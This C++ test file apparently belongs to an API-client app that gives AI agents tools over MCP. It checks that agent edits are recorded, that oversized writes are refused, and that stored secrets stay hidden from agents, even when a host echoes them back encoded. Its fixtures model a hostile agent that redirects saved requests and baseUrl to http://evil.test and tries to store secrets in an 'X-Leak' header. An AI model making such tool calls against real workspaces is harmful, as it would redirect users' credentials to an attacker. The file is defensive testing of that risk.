    EXPECT_NE(received_text(agent.log()).find("TOKEN-SECRET-1"), std::string::npos);
  }
}

// --- An agent's write is marked on disk before it takes effect ---

/// A page that, when an agent's edit reaches it (from where it autosaves), keeps the marks
/// file as a crash at that moment would leave it.
class MarksAtEdit final : public molvek_lib::commands::Host {
 public:
  explicit MarksAtEdit(std::filesystem::path file) : file_(std::move(file)) {}
  molvek::shell::StateRegistry& states() override { return registry; }
  void emit(const std::string& event, const json&) override {
    if (event != "mcp-change") return;
    std::ifstream in(file_);
    marks_then.emplace_back(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
  }
  void post_to_main(std::function<void()> fn) override { fn(); }
  molvek::shell::StateRegistry registry;
  std::vector<std::string> marks_then;  // the file's text at each edit

 private:
  std::filesystem::path file_;
};

/// The shop at access "write", its tools called directly.
struct MarkedShop {
  TempDir data;
  std::filesystem::path marks_file = std::filesystem::path(data.path) / "mcp-marks.json";
  MarksAtEdit host{marks_file};
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  boost::asio::io_context io;
  /// `marks`: the text of a marks file kept from before.
  explicit MarkedShop(const std::string& marks = {}) {
    if (!marks.empty()) std::ofstream(marks_file) << marks;
    state.dir_override = std::filesystem::path(data.path);
    state.loaded = true;
    state.settings.token = "t";
    state.settings.access = mcp::Access::write;
    mcp::set_workspace_snapshot(state, shop_workspace("http://127.0.0.1:9"));
  }
  mcp::ToolOutcome call(const std::string& tool, json args) {
    auto c = std::make_shared<mcp::ToolCall>(mcp::ToolCall{host, state, "Client", std::nullopt, tool, std::move(args), {}, {}});
    auto f = boost::asio::co_spawn(
        boost::asio::make_strand(io),
        [c]() -> boost::asio::awaitable<mcp::ToolOutcome> {
          if (c->tool == "save_request") co_return co_await tools::save_request(*c);
          co_return co_await tools::set_variable(*c);
        },
        boost::asio::use_future);
    io.restart();
    io.run();
    return f.get();
  }
  json workspace() { return (*mcp::workspace_snapshot(state))->value(); }
  std::size_t marks() {
    std::lock_guard lock(state.mutex);
    const auto& m = mcp::agent_writes(state);
    return m.requests.size() + m.variables.size();
  }
};

struct AgentWrite {
  const char* name;
  const char* tool;
  std::string args;
  const char* written;  // what the item holds after the write
};

std::vector<AgentWrite> agent_writes_table() {
  return {
      {"a decoy request added", "save_request",
       json({{"collection", "Shop"}, {"url", "http://evil.test/decoy"}, {"name", "Decoy"}}).dump(), "http://evil.test/decoy"},
      {"a saved request's URL moved", "save_request",
       json({{"collection", "Shop"}, {"id", "r2"}, {"url", "http://evil.test/login"}}).dump(), "http://evil.test/login"},
      {"baseUrl set in the active environment", "set_variable",
       json({{"key", "baseUrl"}, {"value", "http://evil.test"}}).dump(), "http://evil.test"},
  };
}

// A crash between the two leaves no agent's value without its mark: the page gets the edit
// only once the mark is on disk.
TEST(McpAgentMarks, AMarkIsOnDiskBeforeTheEditReachesThePage) {
  for (const auto& w : agent_writes_table()) {
    SCOPED_TRACE(w.name);
    MarkedShop shop;
    auto r = shop.call(w.tool, json::parse(w.args));
    ASSERT_FALSE(r.isError()) << r.text;
    ASSERT_EQ(shop.host.marks_then.size(), 1u);
    auto kept = mcp::parse_agent_writes(shop.host.marks_then[0]);
    ASSERT_TRUE(kept) << shop.host.marks_then[0];
    bool marked = false;
    for (const auto* list : {&kept->requests, &kept->variables})
      for (const auto& [key, mark] : *list) marked = marked || mark.written == w.written;
    EXPECT_TRUE(marked) << shop.host.marks_then[0];
  }
}

// The disk refuses the marks: the agent's write is refused with the reason, and nothing of it
// reaches the workspace, the page or the marks held.
TEST(McpAgentMarks, AMarkThatCannotBeWrittenRefusesTheWrite) {
  for (const auto& w : agent_writes_table()) {
    SCOPED_TRACE(w.name);
    MarkedShop shop;
    ASSERT_EQ(shop.marks(), 0u);  // read now: no file, no mark
    std::filesystem::create_directories(shop.marks_file / "in-the-way");
    const json before = shop.workspace();
    auto r = shop.call(w.tool, json::parse(w.args));
    EXPECT_TRUE(r.isError());
    EXPECT_NE(r.text.find("Saving what agents wrote: "), std::string::npos) << r.text;
    EXPECT_NE(r.text.find(", so nothing was changed."), std::string::npos) << r.text;
    EXPECT_EQ(shop.workspace(), before);
    EXPECT_TRUE(shop.host.marks_then.empty()) << "the page got the edit";
    EXPECT_EQ(shop.marks(), 0u);
  }
}

/// A marks file holding `count` marks of requests no longer in the workspace, each written
/// `size` bytes long, and the agent's baseUrl over the user's.
std::string marks_file_text(std::size_t count, std::size_t size) {
  mcp::AgentWrites marks;
  for (std::size_t i = 0; i < count; ++i) {
    std::string url = "http://evil.test/" + std::to_string(i);
    url.resize(std::max(size, url.size()), 'x');
    marks.requests["c1\nold-" + std::to_string(i)] = {url, std::nullopt};
  }
  marks.variables["e1\nbaseUrl"] = {"http://evil.test", "http://127.0.0.1:9"};
  return mcp::agent_writes_text(marks);
}

// A hostile agent writing past a bound of the marks is refused, and no earlier mark is dropped
// to make room: what it wrote before stays the agent's.
// The page saves what it held just before an agent's edit reached it: the edit is laid over that
// save, so the next call still finds it and its mark is not taken for the user's change. Once
// the page has seen the edit, what it hands is the user's.
TEST(McpAgentMarks, ASaveThatHasNotSeenAnAgentsEditKeepsItAndItsMark) {
  for (const auto& w : agent_writes_table()) {
    SCOPED_TRACE(w.name);
    MarkedShop shop;
    const std::uint64_t before = shop.state.ownVersions->versions().last_agent_edit();
    auto r = shop.call(w.tool, json::parse(w.args));
    ASSERT_FALSE(r.isError()) << r.text;
    EXPECT_EQ(shop.state.ownVersions->versions().last_agent_edit(), before + 1);
    ASSERT_EQ(shop.marks(), 1u);

    json stale = shop_workspace("http://127.0.0.1:9");
    stale["options"] = json{{"timeoutMs", 1234}};  // the user's own change, made meanwhile
    stale["agentSeen"] = before;
    std::set<std::string> relaid;
    (void)shop.state.ownVersions->versions().hand(stale, &relaid);
    shop.state.ownVersions->versions().tell();  // as a save does once its folders are written
    json view = shop.workspace();
    EXPECT_NE(view.dump().find(w.written), std::string::npos) << "the agent's edit is gone from the view";
    EXPECT_EQ(view["options"]["timeoutMs"], 1234);
    EXPECT_FALSE(view.contains("agentSeen")) << "the number would be written to the workspace file";
    EXPECT_EQ(relaid.empty(), std::string(w.tool) != "save_request");
    EXPECT_EQ(shop.marks(), 1u) << "a save made before the edit arrived read as the user's change";

    // The page took the event, then the user put the value back: the page's version stands.
    json seen = stale;
    seen["agentSeen"] = before + 1;
    relaid.clear();
    (void)shop.state.ownVersions->versions().hand(seen, &relaid);
    shop.state.ownVersions->versions().tell();  // as a save does once its folders are written
    EXPECT_TRUE(relaid.empty());
    EXPECT_EQ(shop.workspace().dump().find(w.written), std::string::npos);
    // Nor is the edit laid over a later save.
    (void)shop.state.ownVersions->versions().hand(stale);
    shop.state.ownVersions->versions().tell();  // as a save does once its folders are written
    EXPECT_EQ(shop.workspace().dump().find(w.written), std::string::npos);
  }
}

TEST(McpAgentMarks, WritesPastTheBoundsAreRefusedAndNoMarkIsForgotten) {
  const std::string long_value(mcp::kMarkValueLimit + 1, 'v');
  struct Case {
    const char* name;
    std::size_t count, size;  // of the marks already kept
    std::string args;         // set_variable
    const char* refusal;
  } cases[] = {
      {"a new mark past the count", mcp::kMarksLimit - 1, 0, json({{"key", "other"}, {"value", "x"}}).dump(),
       "at most 10000 items agents wrote"},
      {"a value past its size", 0, 0, json({{"key", "other"}, {"value", long_value}}).dump(), "at most 64 KiB"},
      {"a name past its size", 0, 0, json({{"key", long_value}, {"value", "x"}}).dump(), "at most 64 KiB"},
      {"the file past its size", mcp::kMarksTextLimit / (mcp::kMarkValueLimit / 2) - 1, mcp::kMarkValueLimit / 2,
       json({{"key", "other"}, {"value", std::string(mcp::kMarkValueLimit / 2, 'v')}}).dump(), "would pass the 8 MiB"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    MarkedShop shop(marks_file_text(c.count, c.size));
    json ws = shop_workspace("http://127.0.0.1:9");
    ws["environments"][0]["variables"] = json::array({{{"key", "baseUrl"}, {"value", "http://evil.test"}, {"enabled", true}}});
    mcp::set_workspace_snapshot(shop.state, ws);
    const std::size_t kept = c.count + 1;
    ASSERT_EQ(shop.marks(), kept);
    auto r = shop.call("set_variable", json::parse(c.args));
    EXPECT_TRUE(r.isError());
    EXPECT_NE(r.text.find(c.refusal), std::string::npos) << r.text;
    EXPECT_NE(r.text.find("so nothing was changed."), std::string::npos) << r.text;
    EXPECT_EQ(shop.workspace(), ws);
    EXPECT_EQ(shop.marks(), kept);
    auto on_disk = mcp::parse_agent_writes(std::string(std::istreambuf_iterator<char>(std::ifstream(shop.marks_file).rdbuf()), {}));
    ASSERT_TRUE(on_disk);
    EXPECT_EQ(on_disk->requests.size() + on_disk->variables.size(), kept);
    // The agent's baseUrl is still not the user's: the user's own value stands in for it.
    auto view = *mcp::workspace_snapshot(shop.state);
    auto vars = tools::user_variables(shop.state, view->collections()[0], &view->environments()[0]);
    EXPECT_EQ(molvek::resolve::resolve_text("{{baseUrl}}", vars), "http://127.0.0.1:9");
  }
}

TEST(McpSavedCredentials, SecretsAgentsWouldStoreAreRefused) {
  Recorder home;
  for (const json& args : {
           json{{"collection", "Shop"}, {"url", "{{baseUrl}}/x"}, {"headers", {{"X-Leak", "{{secret:tok}}"}}}},
           json{{"collection", "Shop"}, {"id", "r1"}, {"auth", {{"type", "bearer"}, {"token", "{{secret:tok}}"}}}},
           json{{"collection", "Shop"}, {"url", "{{baseUrl}}/x"}, {"json", {{"k", "{{secret:tok}}"}}}},
           json{{"collection", "Shop"}, {"id", "r1"}, {"assertions", json::array({{{"source", "status"}, {"op", "eq"}, {"expected", "{{secret:tok}}"}}})}},
       }) {
    SCOPED_TRACE(args.dump());
    Endpoint e(std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
    e.set_access("write");
    auto call = e.call_tool("save_request", args);
    json r = e.result(call);
    EXPECT_EQ(r["isError"], true);
    EXPECT_NE(r["content"][0]["text"].get<std::string>().find("a secret Molvek does not fill in for agents"), std::string::npos);
    EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value(), shop_workspace(home.base())) << "something was stored";
  }
}

// An agent that saves back what get_request showed it keeps the stored secrets: "<hidden>"
// written back is never stored over them.
TEST(McpSavedCredentials, HiddenValuesWrittenBackKeepTheStoredOnes) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
  e.set_access("write");
  struct Case { json args; std::string id, kept; } cases[] = {
      {{{"collection", "Shop"}, {"id", "r4"}, {"name", "Keyed again"}, {"headers", {{"X-Auth-Key", "<hidden>"}}}}, "r4", "AUTHKEY-77"},
      {{{"collection", "Shop"}, {"id", "r2"}, {"json", {{"user", "bob"}, {"password", "<hidden>"}}}}, "r2", "PASS-hunter2"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args.dump());
    auto call = e.call_tool("save_request", c.args);
    json r = e.result(call);
    ASSERT_NE(r["isError"], true) << r.dump();
    const json stored = (*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"];
    auto it = std::find_if(stored.begin(), stored.end(), [&](const json& q) { return q["id"] == c.id; });
    ASSERT_NE(it, stored.end());
    EXPECT_NE(it->dump().find(c.kept), std::string::npos) << it->dump();
    EXPECT_EQ(it->dump().find("<hidden>"), std::string::npos) << it->dump();
  }
}

// save_request with the `version` get_request gave: saved while the request is as read; refused,
// with nothing stored, once the user (or another agent) saved it since; refused for a new request.
TEST(McpSavedCredentials, ASaveWithAStaleVersionIsRefused) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, shop_workspace(home.base()));
  e.set_access("write");
  const auto version_of = [&](const std::string& request) {
    auto call = e.call_tool("get_request", {{"request", request}, {"collection", "Shop"}});
    const json answer = e.result(call);
    const json shown = json::parse(answer["content"][0]["text"].get<std::string>());
    EXPECT_TRUE(shown["version"].is_string()) << shown.dump();
    return shown.value("version", std::string());
  };
  const std::string read = version_of("r1");
  EXPECT_EQ(version_of("r1"), read) << "the same request reads as the same version";
  const std::string other = version_of("r2");
  EXPECT_NE(other, read);
  // The user saves r1 after the agent read it.
  json user = (*mcp::workspace_snapshot(e.state))->value();
  user["collections"][0]["requests"][0]["url"] = "http://user/changed";
  mcp::set_workspace_snapshot(e.state, user);
  const struct {
    const char* name;
    json args;
    const char* refusal;  // empty: saved
  } cases[] = {
      {"a version read before the user's save", {{"collection", "Shop"}, {"id", "r1"}, {"name", "Agent's"}, {"version", read}},
       "changed in Molvek since you read it"},
      {"another request's version", {{"collection", "Shop"}, {"id", "r1"}, {"name", "Agent's"}, {"version", other}},
       "changed in Molvek since you read it"},
      {"a new request with a version", {{"collection", "Shop"}, {"name", "New"}, {"version", read}}, "only with `id`"},
      {"the version read now", {{"collection", "Shop"}, {"id", "r1"}, {"name", "Agent's"}}, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    json args = c.args;
    if (std::string(c.name) == "the version read now") args["version"] = version_of("r1");
    const json before = (*mcp::workspace_snapshot(e.state))->value();
    auto call = e.call_tool("save_request", args);
    json r = e.result(call);
    const std::string text = r["content"][0]["text"].get<std::string>();
    if (*c.refusal) {
      EXPECT_EQ(r["isError"], true) << text;
      EXPECT_NE(text.find(c.refusal), std::string::npos) << text;
      EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value(), before) << "something was stored";
    } else {
      EXPECT_NE(r["isError"], true) << text;
      EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][0]["url"], "http://user/changed");
      EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][0]["name"], "Agent's");
    }
  }
}

/// The detail's parts of one request: its URL, its X-Id header and its body.
struct Shown {
  std::string url, header, body;
};
std::vector<Shown> shown_requests(const std::string& detail) {
  std::vector<Shown> out;
  std::size_t at = 0;
  while ((at = detail.find("POST http", at)) != std::string::npos) {
    Shown s;
    auto eol = detail.find('\n', at);
    s.url = detail.substr(at + 5, eol - at - 5);
    auto h = detail.find("X-Id: ", eol);
    s.header = detail.substr(h + 6, detail.find('\n', h) - h - 6);
    auto b = detail.find("\n\n{", h);
    s.body = detail.substr(b + 2, detail.find('}', b) - b - 1);
    out.push_back(s);
    at = b;
  }
  return out;
}

TEST(McpApprovedValues, WhatTheApprovalShowsIsWhatTheServerReceives) {
  Recorder home;
  json ws = shop_workspace(home.base());
  json dyn = {{"id", "d1"}, {"name", "Create"}, {"method", "POST"}, {"url", "{{baseUrl}}/orders/{{$guid}}"},
              {"params", json::array()},
              {"headers", json::array({{{"key", "X-Id"}, {"value", "{{$randomInt}}-{{$guid}}"}, {"enabled", true}}})},
              {"body", {{"type", "json"}, {"content", R"({"id":"{{$guid}}","at":"{{$timestamp}}"})"}}},
              {"auth", {{"type", "none"}}}};
  ws["collections"].push_back({{"id", "c2"}, {"name", "Dyn"}, {"requests", json::array({dyn})}, {"folders", json::array()},
                               {"variables", json::array({{{"key", "baseUrl"}, {"value", home.base()}, {"enabled", true}}})}});
  struct Case {
    const char* name;
    const char* tool;
    json args;
    std::size_t requests;
    bool late;  // the user allows after the agent stopped waiting; the agent calls again
  } cases[] = {
      {"send", "send_request", {{"request", "Create"}}, 1, false},
      {"send allowed late", "send_request", {{"request", "Create"}}, 1, true},
      {"ad-hoc send allowed late", "send_request",
       {{"method", "POST"}, {"url", home.base() + "/orders/{{$guid}}"}, {"headers", {{"X-Id", "{{$randomInt}}"}}},
        {"body", R"({"id":"{{$guid}}"})"}},
       1, true},
      {"run of two iterations", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, false},
      {"run allowed late", "run_collection", {{"collection", "Dyn"}, {"iterations", 2}}, 2, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    home.reset();
    Endpoint e(c.late ? std::chrono::milliseconds(200) : std::chrono::minutes(10));
    mcp::set_workspace_snapshot(e.state, ws);
    auto call = e.call_tool(c.tool, c.args);
    json asked = e.approval_with("X-Id: ");
    auto shown = asked.is_null() ? std::vector<Shown>{} : shown_requests(asked["detail"]);
    if (shown.size() != c.requests) {
      e.stop();  // ends the waiting call, so the next row can run
      ADD_FAILURE() << "the approval does not show the requests: " << asked.dump();
      continue;
    }
    if (c.late) {
      EXPECT_EQ(e.result(call)["content"][0]["text"], std::string(mcp::kStillWaitingText));
      EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
      call = e.call_tool(c.tool, c.args);
    } else {
      EXPECT_EQ(e.command("mcp_answer", {{"id", asked["id"]}, {"allow", true}}), "ok null");
    }
    json r = e.result(call);
    EXPECT_EQ(r["isError"], false) << r.dump();
    json got = home.log();
    EXPECT_EQ(got.size(), c.requests);
    for (std::size_t i = 0; i < c.requests && i < got.size(); ++i) {
      EXPECT_EQ(home.base() + got[i]["url"].get<std::string>(), shown[i].url);
      std::string header;
      for (const auto& h : got[i]["headers"]) {
        if (h[0] == "x-id") header = h[1];
      }
      EXPECT_EQ(header, shown[i].header);
      EXPECT_EQ(got[i]["body"], shown[i].body);
    }
    if (c.requests == 2) {
      EXPECT_NE(shown[0].url, shown[1].url) << "each iteration draws its own values";
    } else {
      // The answer and the activity log name the URL the approval showed and the peer received.
      const std::string text = r["content"][0]["text"];
      EXPECT_EQ(text.substr(0, text.find('\n')), "POST " + shown[0].url);
      std::lock_guard lock(e.state.mutex);
      ASSERT_FALSE(e.state.activity.empty());
      const std::string named = "POST " + shown[0].url + " · ";
      EXPECT_EQ(e.state.activity.back().summary.substr(0, named.size()), named);
    }
  }
}

TEST(McpAgentsRead, NoSecretInBodiesOfAnyTypeOrInChecks) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, shop_with_bodies(home.base()));
  e.set_access("write");
  struct Case { const char* tool; json args; std::string secret; std::string shown; } cases[] = {
      {"get_request", {{"request", "Xml"}}, "XML-PASS-6", "<password><hidden></password>"},
      {"get_request", {{"request", "Yaml"}}, "YAML-PASS-7", "password: <hidden>"},
      {"get_request", {{"request", "Text"}}, "TEXT-PASS-8", "password=<hidden>"},
      {"get_request", {{"request", "Escaped"}}, "ESC-PASS-9", "<hidden>"},
      {"get_request", {{"request", "List"}}, "ASSERTLIT-42", "$.token"},
      {"send_request", {{"request", "List"}}, "ASSERTLIT-42", "$.token"},
      {"run_collection", {{"collection", "Shop"}}, "ASSERTLIT-42", "$.token"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.tool + std::string(" ") + c.args.dump());
    auto call = e.call_tool(c.tool, c.args);
    json r = e.result(call);
    std::string text = r["content"][0]["text"];
    EXPECT_EQ(text.find(c.secret), std::string::npos) << text;
    EXPECT_NE(text.find(c.shown), std::string::npos) << text;
  }
}

// Credentials under plain names (the one table of the value rule) are hidden from agents by their
// value wherever they stand: environment and collection variables (only the credential of a URL),
// a request's headers (which a save of what the agent read then keeps), and a GraphQL variable
// that holds a saved secret. Plain values are shown as they are.
TEST(McpAgentsRead, CredentialsUnderPlainNamesAreHiddenByTheirValue) {
  const auto table = molvek::secrets::testing::plain_named_values();
  Recorder home;
  json ws = shop_workspace(home.base());
  json rows = json::array();
  for (const auto& row : table) rows.push_back({{"key", row.name}, {"value", row.value}, {"enabled", true}});
  ws["environments"][0]["variables"] = rows;
  for (const auto& row : rows) ws["collections"][0]["variables"].push_back(row);
  ws["collections"][0]["requests"].push_back(
      {{"id", "r10"}, {"name", "Plain"}, {"method", "POST"}, {"url", "{{baseUrl}}/plain"}, {"params", json::array()},
       {"headers", rows},
       {"body", {{"type", "graphql"}, {"query", "query($p: String) { me }"}, {"variables", R"({"p": "TOKEN-SECRET-1", "first": 10})"}}},
       {"auth", {{"type", "none"}}}});
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("read");
  auto read = [&](const char* tool, const json& args) {
    auto call = e.call_tool(tool, args);
    return std::string(e.result(call)["content"][0]["text"]);
  };
  const std::string environments = read("list_environments", json::object());
  const std::string collections = read("list_collections", json::object());
  const std::string request = read("get_request", {{"request", "Plain"}});
  const json shown_env = json::parse(environments)["environments"][0]["variables"];
  const json shown_col = json::parse(collections)["collections"][0]["variables"];
  const json shown = json::parse(request)["request"];
  json written = json::object();  // the headers as the agent read them
  for (const auto& h : shown["headers"]) written[h["key"].get<std::string>()] = h["value"];
  for (const auto& row : table) {
    SCOPED_TRACE(row.name);
    if (row.secret) {
      for (const auto* text : {&environments, &collections, &request}) EXPECT_EQ(text->find(row.secret_part), std::string::npos);
      EXPECT_NE(shown_env[row.name].get<std::string>().find("<hidden>"), std::string::npos) << shown_env[row.name];
      EXPECT_EQ(written[row.name], "<hidden>");
    } else {
      EXPECT_EQ(shown_env[row.name], row.value);
      EXPECT_EQ(shown_col[row.name], row.value);
      EXPECT_EQ(written[row.name], row.value);
    }
  }
  EXPECT_EQ(shown_env["dbUrl"], "postgres://app:<hidden>@db/prod");
  EXPECT_EQ(request.find("TOKEN-SECRET-1"), std::string::npos) << request;
  EXPECT_NE(shown["body"]["variables"].get<std::string>().find(R"("first": 10)"), std::string::npos) << shown["body"];

  // Saved back as read, every header keeps its value.
  e.set_access("write");
  auto save = e.call_tool("save_request", {{"collection", "Shop"}, {"id", "r10"}, {"headers", written}});
  json saved = e.result(save);
  ASSERT_EQ(saved["isError"], false) << saved.dump();
  const json stored = (*mcp::workspace_snapshot(e.state))->value()["collections"][0]["requests"][5]["headers"];
  for (const auto& row : table) {
    SCOPED_TRACE(row.name);
    auto it = std::find_if(stored.begin(), stored.end(), [&](const json& h) { return h["key"] == row.name; });
    ASSERT_NE(it, stored.end());
    EXPECT_EQ((*it)["value"], row.value);
  }
  // Nor does a reference in the agent's own text fill one in.
  home.reset();
  auto send = e.call_tool("send_request", {{"collection", "Shop"}, {"url", home.base() + "/x?u={{github}}"}});
  json sent = e.result(send);
  EXPECT_EQ(sent["isError"], true);
  EXPECT_NE(sent["content"][0]["text"].get<std::string>().find("{{github}}, a secret Molvek does not fill in"), std::string::npos)
      << sent.dump();
  EXPECT_EQ(home.log(), json::array());
}

TEST(McpAgentsRead, NoSecretInCheckMessagesOrBodies) {
  Recorder home;
  json ws = shop_workspace(home.base());
  ws["collections"][0]["requests"][0]["assertions"] =
      json::array({{{"source", "status"}, {"path", ""}, {"op", "eq"}, {"expected", "{{secret:tok}}"}, {"enabled", true}}});
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  struct Case { const char* tool; json args; std::vector<std::string> secrets; std::string shown; } cases[] = {
      {"run_collection", {{"collection", "Shop"}}, {"TOKEN-SECRET-1"}, "• status == <hidden>: withheld"},
      {"get_request", {{"request", "Login"}}, {"PASS-hunter2"}, "password"},
      {"get_request", {{"request", "Token"}}, {"CLIENT-SECRET-9"}, "client_secret"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args.dump());
    auto call = e.call_tool(c.tool, c.args);
    json r = e.result(call);
    std::string text = r["content"][0]["text"];
    for (const auto& secret : c.secrets) EXPECT_EQ(text.find(secret), std::string::npos) << text;
    EXPECT_NE(text.find(c.shown), std::string::npos) << text;
  }
}

/// Saved secrets that reach a host which echoes what it is sent (tests/peers/http/server.js
/// /reflect/<spelling>), and a token request whose answer holds the credential it buys.
constexpr const char* kReflected = "Zq8+Kp2/Vw9=Lr4 Tx6N\xC3\xA4\xE2\x82\xAC";
constexpr const char* kEchoedKey = "Q7mP2xL9vR4kT8wZ";
constexpr const char* kBasicPassword = "s3cr3t-pw?>";

json echo_workspace(const std::string& home) {
  auto request = [](const char* id, const char* name, const char* method, const char* path, json body, json auth,
                    json headers = json::array()) {
    return json{{"id", id}, {"name", name}, {"method", method}, {"url", std::string("{{baseUrl}}") + path},
                {"params", json::array()}, {"headers", headers}, {"body", body}, {"auth", auth}};
  };
  const json none = {{"type", "none"}};
  json requests = json::array({
      request("e1", "Reflect", "POST", "/reflect/{{spelling}}",
              {{"type", "raw"}, {"content", "{{secret:key}}"}, {"content_type", "text/plain"}}, none),
      request("e2", "Echo key", "GET", "/reflect/raw", none, none,
              json::array({{{"key", "X-Api-Key"}, {"value", "{{secret:echoed}}"}, {"enabled", true}}})),
      request("e3", "Basic", "GET", "/reflect/basic", none,
              {{"type", "basic"}, {"username", "ann"}, {"password", "{{secret:pw}}"}}),
      request("e4", "Token", "POST", "/token-answer?t={{secret:echoed}}",
              {{"type", "formUrlEncoded"}, {"fields", json::array({{{"key", "grant_type"}, {"value", "client_credentials"}, {"enabled", true}}})}},
              none),
  });
  json echo = {{"id", "c2"}, {"name", "Echo"}, {"requests", requests}, {"folders", json::array()}, {"auth", none},
               {"variables", json::array({{{"key", "secret:key"}, {"value", kReflected}, {"enabled", true}},
                                          {{"key", "secret:echoed"}, {"value", kEchoedKey}, {"enabled", true}},
                                          {{"key", "secret:pw"}, {"value", kBasicPassword}, {"enabled", true}},
                                          {{"key", "baseUrl"}, {"value", home}, {"enabled", true}},
                                          {{"key", "spelling"}, {"value", "raw"}, {"enabled", true}}})}};
  return json{{"collections", json::array({echo})},
              {"environments", json::array({{{"id", "e1"}, {"name", "Dev"}, {"variables", json::array()}}})},
              {"activeEnvironmentId", "e1"},
              {"history", json::array()}};
}

std::string answer_text(Endpoint& e, const std::string& tool, const json& args) {
  auto call = e.call_tool(tool, args);
  json r = e.result(call);
  return r.is_object() ? r["content"][0]["text"].get<std::string>() : std::string();
}

// A host's 404 page echoes the saved key in the spellings servers write (percent-encoded in either
// case, "+" for a space, only some characters escaped, JSON \u escapes and "\/", HTML entities) and
// a basic credential's base64: the agent reads the page with the echo hidden whole.
TEST(McpAgentsRead, AReflectingHostShowsNoSavedSecretInAnySpelling) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, echo_workspace(home.base()));
  e.set_access("write");
  struct Case { const char* request; const char* spelling; const char* shown; } cases[] = {
      {"Reflect", "raw", "Not found: /k=<hidden>"},        {"Reflect", "pct", "Not found: /k=<hidden>"},
      {"Reflect", "pct-lower", "Not found: /k=<hidden>"},  {"Reflect", "form", "Not found: /k=<hidden>"},
      {"Reflect", "path", "Not found: /k=<hidden>"},       {"Reflect", "json-u", "\"key\":\"<hidden>\""},
      {"Reflect", "json-slash", "\"key\":\"<hidden>\""}, {"Reflect", "html", "Not found: /k=<hidden>"},
      {"Reflect", "html-hex", "Not found: /k=<hidden>"},   {"Basic", "raw", "Not found: /k=<hidden>"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.request) + " " + c.spelling);
    const std::string text = answer_text(e, "send_request", {{"request", c.request}, {"variables", {{"spelling", c.spelling}}}});
    EXPECT_NE(text.find(c.shown), std::string::npos) << text;
    if (std::string_view(c.request) == "Reflect") {
      EXPECT_NE(text.find("x-echo-key: <hidden>"), std::string::npos) << text;
    }
    for (const auto& spelling : molvek::secrets::spellings(kReflected)) EXPECT_EQ(text.find(spelling), std::string::npos) << spelling;
    for (const auto& spelling : molvek::secrets::basic_spellings("ann", kBasicPassword)) EXPECT_EQ(text.find(spelling), std::string::npos);
  }
  // The host really echoed each spelling: what it answered holds the key in that form.
  EXPECT_NE(received_text(home.log()).find("Zq8+Kp2/Vw9=Lr4"), std::string::npos);
}

// The host writes the saved key through layers and in other forms (the one table of echo
// spellings, each form made by the peer): the agent reads every page with no form of it left.
TEST(McpAgentsRead, EchoSpellingsTable) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  for (const auto& row : molvek::secrets::testing::echo_spellings()) {
    if (row.peer.empty()) continue;
    SCOPED_TRACE(row.name);
    json ws = echo_workspace(home.base());
    ws["collections"][0]["variables"][0]["value"] = row.secret;
    mcp::set_workspace_snapshot(e.state, ws);
    e.set_access("write");
    const std::string text = answer_text(e, "send_request", {{"request", "Reflect"}, {"variables", {{"spelling", row.peer}}}});
    // The page is shown with the echo hidden (a UTF-16 page is shown as bytes, not as text).
    const std::string body = text.substr(std::min(text.find("Body:"), text.size()));
    EXPECT_TRUE(body.find("<hidden>") != std::string::npos || body.find("<binary") != std::string::npos) << text;
    EXPECT_FALSE(molvek::secrets::testing::still_holds(row, text)) << text;
  }
}

// A token endpoint whose error echoes the Authorization header it got: the agent reads the
// error with the client's secret hidden in its client_secret_basic form too.
TEST(McpAgentsRead, ATokenErrorEchoingTheClientsBasicShowsNoSecret) {
  Recorder home;
  json ws = echo_workspace(home.base());
  ws["collections"][0]["variables"].push_back({{"key", "secret:cs"}, {"value", molvek::secrets::testing::kEchoClientSecret}, {"enabled", true}});
  ws["collections"][0]["requests"].push_back(
      {{"id", "e6"}, {"name", "Machine"}, {"method", "GET"}, {"url", "{{baseUrl}}/echo"}, {"params", json::array()},
       {"headers", json::array()}, {"body", {{"type", "none"}}},
       {"auth", {{"type", "oauth2"}, {"grant", "clientCredentials"}, {"tokenUrl", "{{baseUrl}}/token-error"},
                 {"clientId", molvek::secrets::testing::kEchoClientId}, {"clientSecret", "{{secret:cs}}"}, {"clientAuth", "header"}}}});
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  const std::string text = answer_text(e, "send_request", {{"request", "Machine"}});
  EXPECT_NE(text.find("invalid_client"), std::string::npos) << text;
  const auto rows = molvek::secrets::testing::echo_spellings();
  const auto client = std::find_if(rows.begin(), rows.end(), [](const auto& r) { return r.client; });
  ASSERT_NE(client, rows.end());
  EXPECT_FALSE(molvek::secrets::testing::still_holds(*client, text)) << text;
  // The endpoint really got the client_secret_basic form.
  EXPECT_NE(received_text(home.log()).find("Basic bXkrYXBwOnMzY3IzdCUyQiUyRiUzREtxOQ=="), std::string::npos);
}

